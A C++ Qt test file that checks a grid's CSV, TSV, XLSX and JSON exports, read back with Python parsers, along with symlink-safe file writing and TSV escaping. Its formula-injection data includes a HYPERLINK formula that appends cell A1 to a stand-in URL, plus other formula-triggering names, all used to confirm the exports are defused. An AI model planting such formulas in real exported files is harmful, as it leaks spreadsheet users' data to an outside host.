/*
 * Writes a small grouped grid, and a few awkward variants of it, as CSV, TSV, XLSX and JSON and
 * checks what a separate parser reads back; other tests check how output files are created and how
 * a single TSV value is escaped. The fixture items are opened in a query, pass through a list
 * model and a grouping row model, and reach the writers as a GridExportTable. init() builds that
 * chain anew for each run of a test and cleanup() takes it down in reverse order. The default
 * locale is shared state, because separators and number texts follow it, so cleanup() also puts
 * pt_BR back.
 */
#include "core/common/Error.h"
#include "core/common/TsvField.h"
#include "core/data/DbConnection.h"
#include "core/data/ResultSet.h"
#include "core/data/SqlQuery.h"
#include "core/export/GridExportTable.h"
#include "core/export/JsonExport.h"
#include "core/export/TextExport.h"
#include "core/export/XlsxExport.h"
#include "core/platform/OutputFile.h"
#include "core/search/ItemListModel.h"
#include "core/search/ItemRow.h"
#include "core/search/ItemSearch.h"
#include "FixtureItems.h"
#include "gridmodel/GridRowModel.h"
#include "ModelTesters.h"
#include "TestMain.h"

#include <QBuffer>
#include <QDirIterator>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

#include <numeric>
#include <optional>

#ifndef Q_OS_WIN
#include <sys/stat.h>
#include <unistd.h>
#endif

using namespace Sobrela;

// The grid's rows written out and read back by other programs' parsers:
// CSV by Python's csv module, XLSX by openpyxl, JSON by Qt's parser.
class tst_Export : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    // Qt Test calls initTestCase() once, and init() and cleanup() around each data row of each
    // test. A function ending in _data supplies the rows for the test of the same name.
    void initTestCase();
    void init();
    void cleanup();
    void csvReadsBackWithGroupsAndTotals_data();
    void csvReadsBackWithGroupsAndTotals();
    void xlsxReadsBackTypedWithOutline();
    void jsonHasNumbersNullsAndTotals();
    void formulasReachSpreadsheetsAsText_data();
    void formulasReachSpreadsheetsAsText();
    void sheetRowLimitIsCheckedFirst_data();
    void sheetRowLimitIsCheckedFirst();
    void unwritableFileFailsAndLeavesNothing();
    void linkedTargets_data();
    void linkedTargets();
    void tsvFieldsStayInPlace_data();
    void tsvFieldsStayInPlace();

private:
    // Positions in the list that columnsWithSales() returns, counted from 0. The enum is unscoped
    // so that its names serve directly as int indexes into CSV fields, JSON arrays and sheet
    // cells; a column inserted before one of them shifts its number here.
    enum { TABELA = 2, CLIENTE = 6, QTDE = 9, PTABELA = 10, SOBRELA = 12, VENDA = 13 };
    QJsonDocument python(const char *script, const QStringList &arguments);
    std::unique_ptr<GridExportTable> groupedTable();

    // One folder for the whole run, so a file written by one data row is still there for the next.
    // Tests that check for a missing file must remove an earlier one themselves.
    QTemporaryDir folder;
    // Nothing here opens this connection. The query needs one to be built, but its rows are handed
    // over ready made through openRows().
    DbConnection connection;
    // Each of the next three is built on the one before it: source reads items, and rows reads
    // source.
    std::unique_ptr<SqlQuery> items;
    std::unique_ptr<ItemListModel> source;
    std::unique_ptr<GridRowModel> rows;
};

namespace {

using Item = FixtureItem;

// Texts that a careless writer breaks: a comma, quotes, a line break.
const QList<Item> fixture = {
    { 9, QDate(2026, 3, 12), "VAREJO", "PIX", QStringLiteral("Ana \"A\", Ltda"), 2, 4.0 },
    { 10, QDate(2026, 3, 10), std::nullopt, "PIX", QStringLiteral("Bruno\nfilial"), 1,
        std::nullopt },
    { 11, QDate(2026, 3, 11), "VAREJO", "PIX", QStringLiteral("Cármen"), 3, 4.5 },
};

// Called afresh by each init(), since the fixture list is constant and each run opens a result set
// of its own.
ResultSet itemRows()
{
    return fixtureItemRows(fixture);
}

// One text column and as many lines as asked, all empty but the last: a
// sheet's worth of lines for nothing. It counts the cells read.
class LongTable : public ExportTable
{
public:
    // The line count is the table's whole content: the sheet holds these lines and one header
    // line, so LongTable(1048575) comes to exactly 1,048,576 rows.
    explicit LongTable(int lines)
        : m_lines(lines)
    {
        m_column.caption = m_column.key = QStringLiteral("LINHA");
    }
    int columnCount() const override { return 1; }
    const Column &column(int) const override { return m_column; }
    int lineCount() const override { return m_lines; }
    // No group or total lines, so the count given to the constructor is also the number of data
    // lines.
    LineKind lineKind(int) const override { return LineKind::Data; }
    int level(int) const override { return 0; }
    int levelCount() const override { return 0; }
    QString caption(int) const override { return QString(); }
    QString groupKey(int) const override { return QString(); }
    QString groupValue(int) const override { return QString(); }
    int groupRowCount(int) const override { return 0; }
    // A line other than the last gets a default Cell, with no text set. The last one carries a
    // word, so that a reader can tell whether the end of the table really arrived in the sheet.
    Cell cell(int line, int column) const override
    {
        ++cellsRead;
        Cell cell;
        if (line == m_lines - 1) {
            cell.kind = Cell::Text;
            cell.text = text(line, column);
        }
        return cell;
    }
    QString text(int line, int) const override
    {
        return line == m_lines - 1 ? QStringLiteral("última") : QString();
    }

    // Mutable because cell() is const in the interface. It goes up for empty cells too, so a zero
    // after an export proves that the writer never asked for a cell.
    mutable qint64 cellsRead = 0;

private:
    int m_lines;
    Column m_column;
};

// Columns 0 to 13 in their natural order, the last being VENDA. Position in the export and column
// number are therefore the same, which the enum above depends on.
std::vector<int> columnsWithSales()
{
    std::vector<int> columns(14);
    std::iota(columns.begin(), columns.end(), 0);
    return columns;
}

} // namespace

// The texts expected further down, such as "-1,50" and the ";" separator, are those of pt_BR,
// whatever the machine's own locale is.
void tst_Export::initTestCase()
{
    QLocale::setDefault(QLocale(QLocale::Portuguese, QLocale::Brazil));
    QVERIFY(folder.isValid());
}

// The query's fields are declared before a model is built on it, and the model testers are
// attached before the rows are opened, so that they are already in place when the rows arrive.
void tst_Export::init()
{
    items = std::make_unique<SqlQuery>(&connection, QStringLiteral("qryLista"));
    ItemRow::declareFields(*items);
    source = std::make_unique<ItemListModel>(items.get());
    rows = std::make_unique<GridRowModel>(source.get(), source.get());
    attachModelTesters(source.get());
    attachModelTesters(rows.get());
    items->openRows(itemRows());
}

// Also runs after a failed test, which is why the locale is put back here and not at the end of
// the test that changed it. The models go before the query that they read.
void tst_Export::cleanup()
{
    QLocale::setDefault(QLocale(QLocale::Portuguese, QLocale::Brazil));
    rows.reset();
    source.reset();
    items.reset();
}

// Runs the script with -c, so that inside it sys.argv[1] is the first of the arguments. The script
// must print one JSON document; callers check isObject() or compare the content, since a failed
// run gives a null document and not an exception.
QJsonDocument tst_Export::python(const char *script, const QStringList &arguments)
{
    // Debian's own Python, which has Debian's openpyxl.
    const QString debianPython = QStringLiteral("/usr/bin/python3");
    QProcess process;
    process.start(QFile::exists(debianPython) ? debianPython : QStringLiteral("python3"),
        QStringList { QStringLiteral("-c"), QString::fromUtf8(script) } + arguments);
    // waitForFinished() is false both when the interpreter could not be started and when a minute
    // has passed. The script's error output goes to the test log, since the caller sees no more
    // than an empty document.
    if (!process.waitForFinished(60000) || process.exitCode() != 0)
        qWarning("%s", process.readAllStandardError().constData());
    return QJsonDocument::fromJson(process.readAllStandardOutput());
}

// Grouped by TABELA (the null one first), sorted by CLIENTE descending.
std::unique_ptr<GridExportTable> tst_Export::groupedTable()
{
    // The resulting lines, which the tests address by number: 0 the null group, 1 Bruno, 2 the
    // VAREJO group, 3 Cármen, 4 Ana, 5 the total. In a file with a header each stands one further
    // down.
    rows->groupBy(TABELA, 0);
    rows->sort(CLIENTE, Qt::DescendingOrder);
    return std::make_unique<GridExportTable>(*rows, *source, columnsWithSales());
}

// A spreadsheet splits a CSV file on its locale's list separator: ";" where
// the decimal separator is a comma. The numbers are written in the same
// locale, so a decimal comma never needs quotes.
void tst_Export::csvReadsBackWithGroupsAndTotals_data()
{
    // The total is the same 30 in both rows and differs in its decimal separator, so that the
    // separator of the fields and that of the numbers are checked together.
    QTest::addColumn<QLocale>("locale");
    QTest::addColumn<QString>("separator");
    QTest::addColumn<QString>("total");
    QTest::newRow("pt_BR") << QLocale(QLocale::Portuguese, QLocale::Brazil) << ";"
                           << "30,00";
    QTest::newRow("C") << QLocale::c() << ","
                       << "30.00";
}

// The locale is set before the table is built and written, and remains set while the expected
// texts are asked for, so both sides are formatted alike. The file is closed before Python opens
// it, which flushes what is still buffered.
void tst_Export::csvReadsBackWithGroupsAndTotals()
{
    SKIP_UNLESS_LINUX_TOOLS("Python");
    QFETCH(QLocale, locale);
    QFETCH(QString, separator);
    QFETCH(QString, total);
    QLocale::setDefault(locale);
    const auto table = groupedTable();
    const QString path = folder.filePath(QStringLiteral("itens.csv"));
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    TextExport::writeCsv(*table, file);
    file.close();

    // utf-8-sig drops the byte order mark, newline='' keeps line breaks inside quoted fields as
    // they are, and strict makes the reader fail on malformed quoting. The script also splits the
    // raw text at CRLF; the client name with a bare LF is not cut by that, so the raw lines number
    // the same as the rows.
    const QJsonDocument read = python(R"(
import csv, json, sys
raw = open(sys.argv[1], 'rb').read()
with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:
    rows = list(csv.reader(f, delimiter=sys.argv[2], strict=True))
print(json.dumps({'bom': raw.startswith(b'\xef\xbb\xbf'), 'crlf': b'\r\n' in raw, 'rows': rows,
                  'lines': raw.decode('utf-8-sig').split('\r\n')}))
)",
        { path, separator });
    QVERIFY(read.isObject());
    QVERIFY(read[QStringLiteral("bom")].toBool());
    QVERIFY(read[QStringLiteral("crlf")].toBool());
    const QJsonArray lines = read[QStringLiteral("rows")].toArray();
    QCOMPARE(lines.size(), 7); // header, 2 groups, 3 rows, total
    // Every cell as the grid shows it in that locale.
    for (int line = 0; line < lines.size(); ++line) {
        QStringList expected;
        for (int c = 0; c < table->columnCount(); ++c)
            expected << (line == 0 ? table->column(c).caption : table->text(line - 1, c));
        QCOMPARE(lines[line].toVariant().toStringList(), expected);
    }
    // A position that does not exist gives an empty string here, so a missing cell fails the
    // comparison and does not crash.
    const auto at
        = [&lines](int line, int column) { return lines[line].toArray()[column].toString(); };
    QCOMPARE(at(0, 6), QStringLiteral("CLIENTE"));
    QCOMPARE(at(0, 13), QStringLiteral("VENDA"));
    QCOMPARE(at(1, 0), QStringLiteral("TABELA : (vazio) (1)"));
    QCOMPARE(at(2, 6), QStringLiteral("Bruno\nfilial"));
    QCOMPARE(at(3, 0), QStringLiteral("TABELA : VAREJO (2)"));
    // The group's quantities, 2 and 3, added up.
    QCOMPARE(at(3, QTDE), QStringLiteral("5"));
    QCOMPARE(at(4, 6), QStringLiteral("Cármen")); // sorted descending within the group
    QCOMPARE(at(5, 6), QStringLiteral("Ana \"A\", Ltda"));
    QCOMPARE(at(6, 0), QStringLiteral("Total"));
    // Six units at 5.00 each: 2 + 1 + 3, the item without a table price included, since a sale
    // does not need one.
    QCOMPARE(at(6, VENDA), total);
    // The sum stands unquoted, so a spreadsheet takes it for a number.
    const QJsonArray raw = read[QStringLiteral("lines")].toArray();
    // VENDA is the last column, so the line of the total must end in ";30,00" in pt_BR or ",30.00"
    // in C. A quoted number would end in a quote and fail.
    QVERIFY2(raw[6].toString().endsWith(separator + total), qPrintable(raw[6].toString()));
}

// Here types matter as well as texts: a number stored as a string would look right on screen but
// could not be summed. Rows are numbered from 0 in the JSON, with the header at 0, as in the CSV
// test.
void tst_Export::xlsxReadsBackTypedWithOutline()
{
    SKIP_UNLESS_LINUX_TOOLS("Python");
    const auto table = groupedTable();
    const QString path = folder.filePath(QStringLiteral("itens.xlsx"));
    XlsxExport::write(*table, path);

    // For each cell the script gives the Python type of its value, the value as text and its
    // number format, and for each row its outline level. Values pass through str(), so the
    // comparisons below are between strings.
    const QJsonDocument read = python(R"(
import json, sys, openpyxl
ws = openpyxl.load_workbook(sys.argv[1]).active
out = {'freeze': ws.freeze_panes, 'rows': []}
for r in range(1, ws.max_row + 1):
    cells = []
    for c in range(1, ws.max_column + 1):
        cell = ws.cell(r, c)
        cells.append({'type': type(cell.value).__name__, 'value': str(cell.value),
                      'format': cell.number_format})
    out['rows'].append({'level': ws.row_dimensions[r].outline_level, 'cells': cells})
print(json.dumps(out))
)",
        { path });
    QVERIFY(read.isObject());
    // Freezing at A2 keeps the row above it, the header, in view while scrolling.
    QCOMPARE(read[QStringLiteral("freeze")].toString(), QStringLiteral("A2"));
    const QJsonArray lines = read[QStringLiteral("rows")].toArray();
    QCOMPARE(lines.size(), 7);
    const auto cell = [&lines](int line, int column, const char *what) {
        return lines[line][QStringLiteral("cells")][column][QLatin1String(what)].toString();
    };
    const auto level = [&lines](int line) { return lines[line][QStringLiteral("level")].toInt(); };
    QCOMPARE((QList<int> { level(1), level(2), level(3), level(4), level(5), level(6) }),
        (QList<int> { 0, 1, 0, 1, 1, 0 }));
    // A data row: typed cells in the grid's formats.
    QCOMPARE(cell(4, 0, "type"), QStringLiteral("int"));
    QCOMPARE(cell(4, 0, "value"), QStringLiteral("11"));
    // A sheet has no type for a date alone, so openpyxl gives a date cell as a datetime at
    // midnight.
    QCOMPARE(cell(4, 1, "type"), QStringLiteral("datetime"));
    QCOMPARE(cell(4, 1, "value"), QStringLiteral("2026-03-11 00:00:00"));
    QCOMPARE(cell(4, SOBRELA, "type"), QStringLiteral("float"));
    // (5.00 - 4.50) x 3 units for Cármen. The value is kept as 1.5 and the two decimals come from
    // the format beside it.
    QCOMPARE(cell(4, SOBRELA, "value"), QStringLiteral("1.5"));
    QCOMPARE(cell(4, SOBRELA, "format"), QStringLiteral("#,##0.00"));
    QCOMPARE(cell(4, 6, "value"), QStringLiteral("Cármen"));
    QCOMPARE(cell(2, PTABELA, "type"), QStringLiteral("NoneType")); // null stays empty
    // The group's subtotal row: caption and sums as numbers.
    QCOMPARE(cell(3, 0, "value"), QStringLiteral("TABELA : VAREJO (2)"));
    // Ana's (5.00 - 4.00) x 2 and Cármen's 1.50 make 3.50. The next two lines are the group's 5
    // units and their sales, 5 x 5.00 = 25.
    QCOMPARE(cell(3, SOBRELA, "value"), QStringLiteral("3.5"));
    QCOMPARE(cell(3, QTDE, "value"), QStringLiteral("5"));
    QCOMPARE(cell(3, VENDA, "value"), QStringLiteral("25"));
    QCOMPARE(cell(6, 0, "value"), QStringLiteral("Total"));
    // The plain number 30, where the CSV has the formatted "30,00".
    QCOMPARE(cell(6, VENDA, "value"), QStringLiteral("30"));
}

// The closing totals come from ItemSearch::sum() over the query and are passed to the writer,
// whereas the group's sums come from the table. A whole document in a buffer is enough here, so no
// file or Python is needed.
void tst_Export::jsonHasNumbersNullsAndTotals()
{
    const auto table = groupedTable();
    const ItemSearch::Totals totals = ItemSearch::sum(*items);
    QBuffer buffer;
    buffer.open(QIODevice::WriteOnly);
    JsonExport::write(*table, buffer,
        { { QStringLiteral("VENDA"), totals.sales },
            { QStringLiteral("SOBRELA"), totals.sobrela } });
    QJsonParseError error;
    const QJsonDocument read = QJsonDocument::fromJson(buffer.data(), &error);
    QVERIFY2(read.isArray(), qPrintable(error.errorString()));
    const QJsonArray lines = read.array();
    // One fewer than in the CSV and the sheet, since JSON has no header line: the keys are
    // repeated in each object instead.
    QCOMPARE(lines.size(), 6); // 2 groups, 3 rows, totals
    const QJsonObject group = lines[0].toObject();
    QCOMPARE(group[QStringLiteral("grupo")][QStringLiteral("coluna")].toString(),
        QStringLiteral("tabela"));
    // The number of items in the group, not the number of lines that follow in the file.
    QCOMPARE(group[QStringLiteral("grupo")][QStringLiteral("linhas")].toInt(), 1);
    const QJsonObject row = lines[1].toObject();
    QVERIFY(row[QStringLiteral("numped")].isDouble());
    QCOMPARE(row[QStringLiteral("numped")].toInt(), 10);
    // isNull() is false for a key that is absent, so this also proves that the null price was
    // written out as null and not left out.
    QVERIFY(row[QStringLiteral("ptabela")].isNull());
    // ISO form, independent of the pt_BR locale in force.
    QCOMPARE(row[QStringLiteral("dtpedido")].toString(), QStringLiteral("2026-03-10"));
    QCOMPARE(row[QStringLiteral("cliente")].toString(), QStringLiteral("Bruno\nfilial"));
    // The VAREJO group's sum. It equals the grand total below because the other group's single
    // item has no table price and adds nothing.
    QCOMPARE(lines[2][QStringLiteral("SOBRELA")].toDouble(), 3.5);
    const QJsonObject closing = lines[5][QStringLiteral("totais")].toObject();
    QCOMPARE(closing[QStringLiteral("VENDA")].toDouble(), 30.0);
    QCOMPARE(closing[QStringLiteral("SOBRELA")].toDouble(), 3.5);
}

// Client names come from the order-entry software, typed by anyone. A
// spreadsheet opening the text exports must show them, not run them; the
// typed exports keep them as they are.
void tst_Export::formulasReachSpreadsheetsAsText_data()
{
    // Each name begins with a character that makes a spreadsheet take the cell for a formula, or,
    // in the last row, with a tab, which also collides with the TSV separator.
    QTest::addColumn<QString>("name");
    QTest::newRow("hyperlink") << QStringLiteral("=HYPERLINK(\"http://x.test/?\"&A1,\"clique\")");
    QTest::newRow("plus") << QStringLiteral("+SUM(1+1)");
    QTest::newRow("minus") << QStringLiteral("-2+3");
    QTest::newRow("at") << QStringLiteral("@A1");
    QTest::newRow("tab") << QStringLiteral("\tTabulação");
}

// One item is written in the four formats and compared with two expectations: the name with an
// apostrophe in front for CSV and TSV, and the bare name for XLSX and JSON. The negative amount
// beside it begins with a minus too, and must not get the apostrophe.
void tst_Export::formulasReachSpreadsheetsAsText()
{
    SKIP_UNLESS_LINUX_TOOLS("Python");
    QFETCH(QString, name);
    // A table price above the unit price (5.00): the sobrela is -1,50.
    items->openRows(fixtureItemRows({ { 20, QDate(2026, 3, 12), "VAREJO", "PIX", name, 1, 6.5 } }));
    // The rows are not grouped or sorted here, so the item is the line after the header and the
    // total is the line after that.
    const GridExportTable table(*rows, *source, columnsWithSales());
    const QString guarded = QLatin1Char('\'') + name;

    const QString csv = folder.filePath(QStringLiteral("nomes.csv"));
    QFile file(csv);
    QVERIFY(file.open(QIODevice::WriteOnly));
    TextExport::writeCsv(table, file);
    file.close();
    const QString xlsx = folder.filePath(QStringLiteral("nomes.xlsx"));
    XlsxExport::write(table, xlsx);
    // The delimiter is fixed at ';' because the default locale is pt_BR in this test. openpyxl
    // counts rows and columns from 1, hence row 2 for the item and the + 1 on the column numbers.
    const QJsonDocument read = python(R"(
import csv, json, sys, openpyxl
with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:
    rows = list(csv.reader(f, delimiter=';', strict=True))
ws = openpyxl.load_workbook(sys.argv[2]).active
cell = lambda c: [ws.cell(2, int(c) + 1).value, ws.cell(2, int(c) + 1).data_type]
print(json.dumps({'csv': rows, 'xlsx': [cell(sys.argv[3]), cell(sys.argv[4])]}))
)",
        { csv, xlsx, QString::number(CLIENTE), QString::number(SOBRELA) });
    QVERIFY(read.isObject());
    const QJsonArray csvRows = read[QStringLiteral("csv")].toArray();
    QCOMPARE(csvRows.size(), 3); // header, the item, the total
    QCOMPARE(csvRows[1][CLIENTE].toString(), guarded);
    // A price of 5.00 less 6.50 for one unit. With an apostrophe in front the spreadsheet would
    // hold a text and leave it out of sums.
    QCOMPARE(csvRows[1][SOBRELA].toString(), QStringLiteral("-1,50"));
    QCOMPARE(csvRows[2][SOBRELA].toString(), QStringLiteral("-1,50"));
    // A string cell, not a formula; the amount a number.
    const QJsonArray xlsxCells = read[QStringLiteral("xlsx")].toArray();
    // openpyxl gives the data type "s" for a string, "f" for a formula and "n" for a number, so
    // this tells a stored text from a formula that merely looks the same.
    QCOMPARE(xlsxCells[0].toVariant().toList(), (QVariantList { name, QStringLiteral("s") }));
    QCOMPARE(xlsxCells[1].toVariant().toList(), (QVariantList { -1.5, QStringLiteral("n") }));

    QBuffer tsv;
    tsv.open(QIODevice::WriteOnly);
    TextExport::writeTsv(table, tsv);
    const QStringList tsvFields = QString::fromUtf8(tsv.data()).split(u'\n').at(1).split(u'\t');
    // The apostrophe goes in front of the whole name, and the tab behind it becomes a backslash
    // and a t. For the tab row the field reads '\tTabulação with those two characters in place of
    // the tab.
    QCOMPARE(tsvFields.at(CLIENTE), QString(guarded).replace(u'\t', QLatin1String("\\t")));
    QCOMPARE(tsvFields.at(SOBRELA), QStringLiteral("-1,50"));

    QBuffer json;
    json.open(QIODevice::WriteOnly);
    JsonExport::write(table, json, {});
    const QJsonArray jsonLines = QJsonDocument::fromJson(json.data()).array();
    // JSON is read by programs and not opened as a sheet, so the name must come back without the
    // apostrophe.
    QCOMPARE(jsonLines[0][QStringLiteral("cliente")].toString(), name);
    QCOMPARE(jsonLines[0][QStringLiteral("SOBRELA")].toDouble(), -1.5);
}

// A sheet holds 1,048,576 rows, the header's included. A longer export is
// refused at once, rather than after the seconds it takes to write a million
// rows, and leaves no file.
void tst_Export::sheetRowLimitIsCheckedFirst_data()
{
    // The header takes one row: 1,048,575 lines and the header just fill the sheet, and one line
    // more gives the 1.048.577 that the message reports. An empty refusal means that the export
    // must succeed.
    QTest::addColumn<int>("lines");
    QTest::addColumn<QString>("refusal");
    QTest::newRow("fills the sheet") << 1048575 << QString();
    QTest::newRow("one line too many")
        << 1048576
        << "A planilha do Excel tem no máximo 1.048.576 linhas, e esta exportação tem 1.048.577 "
           "(com o cabeçalho e as linhas de grupo e de total). Exporte em CSV, que não tem esse "
           "limite.";
}

void tst_Export::sheetRowLimitIsCheckedFirst()
{
    QFETCH(int, lines);
    QFETCH(QString, refusal);
    const LongTable table(lines);
    const QString path = folder.filePath(QStringLiteral("longa.xlsx"));
    // The row that fills the sheet writes the same path, and its file would otherwise still be
    // there when the refused row checks that none exists.
    QFile::remove(path);
    if (!refusal.isEmpty()) {
        try {
            XlsxExport::write(table, path);
            QFAIL("a sheet too long was written");
        } catch (const Error &error) {
            QCOMPARE(error.message(), refusal);
        }
        // The limit was tested on lineCount() alone, before a cell was read.
        QCOMPARE(table.cellsRead, 0);
        QVERIFY(!QFile::exists(path));
        return;
    }
    // Written before the Python check, so that even where the file cannot be read back this line
    // still fails the test if the export throws.
    XlsxExport::write(table, path);
    SKIP_UNLESS_LINUX_TOOLS("Python");
    const QJsonDocument read = python(R"(
import json, sys, openpyxl
ws = openpyxl.load_workbook(sys.argv[1]).active
print(json.dumps([ws.max_row, ws.cell(ws.max_row, 1).value]))
)",
        { path });
    // The last row must hold the last line's word: a writer that lost a line in the middle would
    // end at a lower row number.
    QCOMPARE(read.array().toVariantList(), (QVariantList { 1048576, QStringLiteral("última") }));
}

void tst_Export::unwritableFileFailsAndLeavesNothing()
{
    const auto table = groupedTable();
    // The folder in the path is missing, not only the file, and the writer must not create it.
    const QString missing = folder.filePath(QStringLiteral("nao-existe/itens.xlsx"));
    try {
        XlsxExport::write(*table, missing);
        QFAIL("written into a folder that does not exist");
    } catch (const Error &error) {
        QVERIFY2(error.message().startsWith(QStringLiteral("Não foi possível")),
            qPrintable(error.message()));
    }
    QVERIFY(!QFile::exists(missing));
    // A file already there is left whole when the new one fails: a folder
    // under its name cannot be replaced.
    const QString taken = folder.filePath(QStringLiteral("pasta.xlsx"));
    QVERIFY(QDir(folder.path()).mkdir(QStringLiteral("pasta.xlsx")));
    // The new content cannot take the place of a folder, so the failure comes from putting the
    // file under its name and not from a missing path as above.
    QVERIFY_THROWS_EXCEPTION(Error, XlsxExport::write(*table, taken));
    QVERIFY(QFileInfo(taken).isDir());
}

#ifndef Q_OS_WIN // links are made only where that takes no privilege
namespace {

// Every entry under `folder`, links as links, with what each file holds.
QStringList listing(const QString &folder)
{
    QStringList entries;
    // Hidden lets a leftover temporary file with a leading dot show up, and System is needed for
    // links whose target does not exist. Subdirectories alone does not follow links, so a file
    // reached through a linked folder is listed once, under its real folder.
    QDirIterator it(folder, QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System,
        QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QFileInfo entry(it.next());
        QString line = QDir(folder).relativeFilePath(entry.filePath());
        // Links are tested before files because isFile() looks through a link at its target and
        // would list the target's content under the link's name.
        if (entry.isSymLink()) {
            line += QStringLiteral(" -> ") + entry.symLinkTarget();
        } else if (entry.isFile()) {
            QFile file(entry.filePath());
            if (file.open(QIODevice::ReadOnly))
                line += QStringLiteral(": ") + QString::fromUtf8(file.readAll());
        }
        entries << line;
    }
    // The iterator promises no order, and linkedTargets() compares whole lists.
    entries.sort();
    return entries;
}

} // namespace
#endif

// An output is never written through a link at its path: the file the link
// names may be anyone's, and in a shared folder anyone may have made the
// link. A folder on the way may be a link of the user's own.
void tst_Export::linkedTargets_data()
{
    QTest::addColumn<QString>("link"); // made in the test's folder
    QTest::addColumn<QString>("pointsTo");
    QTest::addColumn<QString>("target"); // the path written
    QTest::addColumn<QString>("refusal"); // empty when it is written
    QTest::addColumn<QString>("lands"); // where the new file then is
    const QString own = QStringLiteral("é um link simbólico. Informe o caminho do próprio arquivo");
    // The paths are relative to the test's folder, but what a link points to is relative to the
    // folder that holds the link: "../alvo.txt" in comum is the alvo.txt beside it.
    QTest::newRow("link to a file") << "saida.csv"
                                    << "alvo.txt"
                                    << "saida.csv" << own << QString();
    QTest::newRow("dangling link") << "saida.csv"
                                   << "novo.txt"
                                   << "saida.csv" << own << QString();
    QTest::newRow("link in a sticky folder")
        << "comum/saida.csv"
        << "../alvo.txt"
        << "comum/saida.csv"
        << "é um link simbólico numa pasta compartilhada" << QString();
    // The link is a folder on the way and not the last part of the path, so the write goes through
    // and the file appears in the folder that the link names.
    QTest::newRow("folder through a link") << "atalho"
                                           << "pasta"
                                           << "atalho/saida.csv" << QString() << "pasta/saida.csv";
    QTest::newRow("folder through an own link in a sticky folder")
        << "comum/atalho"
        << "../pasta"
        << "comum/atalho/saida.csv" << QString() << "pasta/saida.csv";
}

// Takes a listing of the folder with the link in place, writes through OutputFile and compares
// with a second listing. That catches a changed target, a replaced link and a leftover file in one
// comparison.
void tst_Export::linkedTargets()
{
#ifdef Q_OS_WIN
    QSKIP("making links on Windows takes a privilege");
#else
    QFETCH(QString, link);
    QFETCH(QString, pointsTo);
    QFETCH(QString, target);
    QFETCH(QString, refusal);
    QFETCH(QString, lands);
    QTemporaryDir dir;
    QFile victim(dir.filePath(QStringLiteral("alvo.txt")));
    QVERIFY(victim.open(QIODevice::WriteOnly));
    victim.write("original");
    victim.close();
    QVERIFY(QDir(dir.path()).mkdir(QStringLiteral("pasta")));
    QVERIFY(QDir(dir.path()).mkdir(QStringLiteral("comum")));
    // Mode 01777 is writable by everyone with the sticky bit set, as a system's shared temporary
    // folder is. mkdir() alone would leave the mode to the umask.
    QCOMPARE(
        ::chmod(QFile::encodeName(dir.filePath(QStringLiteral("comum"))).constData(), 01777), 0);
    QCOMPARE(::symlink(QFile::encodeName(pointsTo).constData(),
                 QFile::encodeName(dir.filePath(link)).constData()),
        0);
    QStringList expected = listing(dir.path());

    const QString path = dir.filePath(target);
    try {
        OutputFile::write(path, [](QIODevice &device) { device.write("novo"); });
        QVERIFY2(refusal.isEmpty(), "written through the link");
        // Written in the form that listing() gives to a file, then sorted into place. On a refusal
        // nothing is added, so the folder must be exactly as before.
        expected << lands + QStringLiteral(": novo");
        expected.sort();
    } catch (const Error &error) {
        QVERIFY2(!refusal.isEmpty(), qPrintable(error.message()));
        // The message must name the path as the user gave it, in quotes, and state the reason
        // expected for this kind of link.
        QVERIFY2(error.message().contains(QLatin1Char('"') + path + QLatin1Char('"'))
                && error.message().contains(refusal),
            qPrintable(error.message()));
    }
    // The file the link names is as it was, and no temporary file is left.
    QCOMPARE(listing(dir.path()), expected);
#endif
}

// The one escaping of a TSV value, the search's, the exports', the report's
// list and the grid's "Copiar": what would end a field or a line, where it
// stands in the value, and nothing else.
void tst_Export::tsvFieldsStayInPlace_data()
{
    QTest::addColumn<QByteArray>("value");
    QTest::addColumn<QByteArray>("written");
    QTest::newRow("empty") << QByteArray() << QByteArray();
    QTest::newRow("nothing to escape")
        << QByteArray("Ana, \"A\"; Ltda") << QByteArray("Ana, \"A\"; Ltda");
    QTest::newRow("at both ends") << QByteArray("\tmeio\\") << QByteArray("\\tmeio\\\\");
    // Neighbouring escapes: each of the four bytes becomes two characters, and the backslash that
    // was in the value is doubled, so that it cannot be read as the start of an escape.
    QTest::newRow("side by side") << QByteArray("a\r\n\t\\b") << QByteArray("a\\r\\n\\t\\\\b");
    QTest::newRow("only escapes") << QByteArray("\n\n") << QByteArray("\\n\\n");
    QTest::newRow("accents around")
        << QByteArray("Conceição\tJoão") << QByteArray("Conceição\\tJoão");
    // The length is given because the constructor would otherwise stop at the NUL and the row
    // would test a plain "a".
    QTest::newRow("nul kept") << QByteArray("a\0b", 3) << QByteArray("a\0b", 3);
}

// There are two forms, one that appends bytes to a std::string and one that returns a QString, and
// both must agree on the same values.
void tst_Export::tsvFieldsStayInPlace()
{
    QFETCH(QByteArray, value);
    QFETCH(QByteArray, written);
    std::string out = "x\t"; // appended to what is there
    TsvField::append(out, value.constData(), static_cast<size_t>(value.size()));
    QCOMPARE(QByteArray::fromStdString(out), "x\t" + written);
    QCOMPARE(TsvField::escaped(QString::fromUtf8(value)), QString::fromUtf8(written));
}

// The class is declared with Q_OBJECT in a source file and not in a header, so moc's output for it
// has to be included here, after the class.
SOBRELA_TEST_GUILESS_MAIN(tst_Export)
#include "tst_export.moc"
